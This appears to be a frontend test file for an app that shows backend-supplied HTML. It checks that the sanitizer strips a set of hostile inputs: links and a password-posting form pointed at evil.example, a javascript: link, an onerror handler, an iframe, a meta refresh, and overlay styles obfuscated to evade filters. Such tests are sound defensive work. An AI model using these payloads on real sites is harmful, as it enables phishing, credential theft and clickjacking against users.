// Every place that shows backend HTML, fed the same hostile reply: nothing that navigates away,
// submits, or lifts a layer over the app survives; the readable text and pictures do.
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { join, relative } from 'node:path';
import { render } from '@testing-library/react';
import type { ReactElement } from 'react';
import { SchoolClassIntroduce } from '../data/models/school_class_introduce';
import { Introduce } from '../dialog/course_sheets';
import { AgreementHtml } from '../dialog/order_sure_dialog';
import { ExamThreeAbilityDialog } from '../dialog/report_invite_dialogs';
import { RithTextPage } from '../page/home/order/create/rith_text_page';
import { sanitizeExamHtml } from '../page/examination/testing/title/exam_html';
import { QuestionTitleWidget } from '../page/examination/testing/title/question_views';
import { sanitizeBackendHtml } from './safe_html';

/**
 * Each entry tries another route: links, a form, inline styles, a style sheet, SVG, an event
 * attribute, a frame and a refresh. The styled blocks spell the layer properties in different ways
 * (capitals with spaces, a CSS escape, a leading comment, a logical inset) so that a plain search
 * for "position:fixed" would not be enough. Their short texts are how the test finds them again.
 */
const HOSTILE = [
  '<div>',
  '<p>条款正文<a href="https://evil.example/phish" target="_blank" rel="opener">查看详情</a>',
  '<a href="//evil.example/x">另一个</a><a href="javascript:alert(1)">脚本</a></p>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
  '<div style="position:fixed;inset:0;z-index:99999;color:red" data-k="1">盖层</div>',
  '<div style="POSITION : Fixed ; top:0">大写</div>',
  '<div style="posit\\ion:fixed">转义</div>',
  '<div style="/**/position:fixed">注释</div>',
  '<div style="inset-inline-start:0;z-index:9">边距</div>',
  '<style>div{position:fixed;inset:0}</style>',
  '<svg><a xlink:href="https://evil.example">svg</a></svg>',
  '<img src="https://img.lantu.cn/a.png" onerror="window.__hit=1">',
  '<iframe src="https://evil.example"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example">',
  '</div>',
].join('');

/**
 * Wraps the HTML in the reply shape the model parses, so the sheet gets its data the way a backend
 * reply would supply it.
 */
const intro = (html: string) => SchoolClassIntroduce.fromJson({ data: [{ title: '班型', content: html, display: true }] });

/** Each place, and whether it keeps pictures (the question texts are text only, by design). */
const PLACES: Array<[string, (html: string) => ReactElement, boolean]> = [
  ['the booking and safeguard agreements', (html) => <AgreementHtml html={html} />, true],
  ['a class introduction', (html) => <Introduce data={intro(html)} />, true],
  ['the deposit agreement and enrolment contract page', (html) => <RithTextPage title="报名合同" content={html} openGallery={() => {}} />, true],
  ['the three-ability dialog', (html) => <ExamThreeAbilityDialog content={html} buttonText="我知道了" close={() => {}} />, true],
  ['a question stem', (html) => <QuestionTitleWidget titles={[{ type: 'TXT', date: '题干' } as never]} answerType={1} titleRt={'<p>' + html + '</p>'} answered isTitle />, false],
  ['a question skill text', (html) => <div dangerouslySetInnerHTML={{ __html: sanitizeExamHtml(html) }} />, false],
];

describe('backend HTML in every place it is shown', () => {
  it.each(PLACES)('%s', (_name, place, keepsPictures) => {
    const { container } = render(place(HOSTILE));
    const links = [...container.querySelectorAll('[href], [xlink\\:href]')].map((e) => e.getAttribute('href') ?? e.getAttribute('xlink:href'));
    // A link may stay as an element with "#" as its address, which keeps its text readable without
    // leading anywhere.
    expect(links.filter((h) => h !== '#' && h != null)).toEqual([]);
    // Buttons are matched only when marked as submit, since the app's own wrappers may hold
    // ordinary ones.
    expect(container.querySelectorAll('[target], form, input, button[type="submit"], style, iframe, meta, script')).toHaveLength(0);
    // The app's own wrappers carry styles too: the styled backend blocks are found by their text.
    const blocks = [...container.querySelectorAll('div')].filter((d) => ['盖层', '大写', '转义', '注释', '边距'].includes(d.textContent ?? ''));
    // The count guards the loop below: if a cleaner removed the blocks altogether, checking their
    // styles would pass with nothing checked. The text must match exactly, so the outer divs that
    // contain several blocks are not counted.
    expect(blocks).toHaveLength(5);
    for (const el of blocks) expect(el.getAttribute('style') ?? '').not.toMatch(/position|z-index|inset/i);
    // The first block is 盖层, whose style mixed a colour with layer properties. The colour has to
    // survive, so dropping the whole style attribute would fail here. The input has no space after
    // the colon; the expected form does.
    expect(blocks[0].getAttribute('style')).toMatch(/color: red/);
    const texts = container.textContent ?? '';
    for (const t of ['条款正文', '查看详情', '盖层', '大写']) expect(texts).toContain(t);
    if (keepsPictures) expect(container.querySelector('img[src="https://img.lantu.cn/a.png"]')).not.toBeNull();
    // A last search of the whole markup catches remains in attributes or text that the selectors
    // above do not name.
    expect(container.innerHTML).not.toMatch(/onerror|evil\.example|password/);
  });

  it('keeps harmless inline styles and drops only the layer properties', () => {
    const out = sanitizeBackendHtml('<p style="color: red; position: fixed; font-size: 14px; z-index: 3">文</p>');
    expect(out).toMatch(/color: red/);
    expect(out).toMatch(/font-size: 14px/);
    expect(out).not.toMatch(/position|z-index/);
  });

  it('notice bodies keep only https pictures, weeded before any picture element of the page exists', () => {
    // Watches the live document, where creating a picture element with an address would already
    // start loading it.
    const made = vi.spyOn(document, 'createElement');
    const out = sanitizeBackendHtml(
      '<p>通知</p><img src="http://img.example/a.png"><img src="/standin-pictures/b.png"><img src="pic/c.png"><img src="https://img.lantu.cn/ok.png"><p style="color:red">尾</p>',
      { strict: true },
    );
    // Of four pictures only the https one stays: the http, root-relative and relative addresses
    // are dropped. Strict mode also removes the colour from the last paragraph, which the default
    // mode keeps in the test above.
    expect(out).toBe('<p>通知</p><img src="https://img.lantu.cn/ok.png"><p>尾</p>');
    // Nothing was parsed into the live document, whose pictures load.
    expect(made).not.toHaveBeenCalled();
    made.mockRestore();
  });

  // Reads the source text instead of rendering, so a new place that shows raw HTML is covered
  // without being added to the table.
  it('every dangerouslySetInnerHTML of the app goes through the one cleaner', () => {
    const root = join(__dirname, '..');
    const files: string[] = [];
    // Collects .ts and .tsx files from all folders below the root, leaving out tests and
    // .gallery.tsx files.
    const walk = (dir: string) => {
      for (const name of readdirSync(dir)) {
        const p = join(dir, name);
        if (statSync(p).isDirectory()) walk(p);
        else if (/\.tsx?$/.test(name) && !/\.test\.tsx?$|\.gallery\.tsx$/.test(name)) files.push(p);
      }
    };
    walk(root);
    // A file offends when it sets raw HTML and either names none of the four cleaning functions or
    // imports dompurify itself. It is a text match: a new cleaner function has to be added to the
    // pattern before its callers pass.
    const offenders = files.filter((f) => {
      const src = readFileSync(f, 'utf8');
      if (!src.includes('dangerouslySetInnerHTML')) return false;
      // The question texts have their own stricter text-only cleaner (in the table above).
      return !/sanitizeBackendHtml|safeIntroduceHtml|sanitizeExamHtml|buildTitleHtml/.test(src) || /from 'dompurify'/.test(src);
    });
    expect(offenders.map((f) => relative(root, f))).toEqual([]);
    // This looks at every collected file, with or without raw HTML, and pins the two modules that
    // may import the library; a third importer fails the test. Sorting makes the result
    // independent of the order in which folders are read.
    const usingLibrary = files.filter((f) => /from 'dompurify'/.test(readFileSync(f, 'utf8'))).map((f) => relative(root, f));
    expect(usingLibrary.sort()).toEqual(['page/examination/testing/title/exam_html.ts', 'utils/safe_html.ts']);
  });
});
